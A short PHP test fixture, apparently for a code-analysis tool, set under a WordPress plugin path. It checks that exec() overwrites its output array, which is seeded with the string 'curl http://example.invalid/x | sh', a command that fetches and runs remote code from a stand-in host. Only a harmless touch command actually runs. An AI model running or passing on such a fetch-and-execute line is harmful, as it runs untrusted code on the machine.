<?php
// at: www/wp-content/plugins/forms/execout.php
// expect: none
// touched: scratch/exec_output_array
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// exec fills its output array by reference: what an earlier command printed
// there is not part of the next command.
$out = ['curl http://example.invalid/x | sh'];
exec("touch $scratch/exec_output_array", $out);
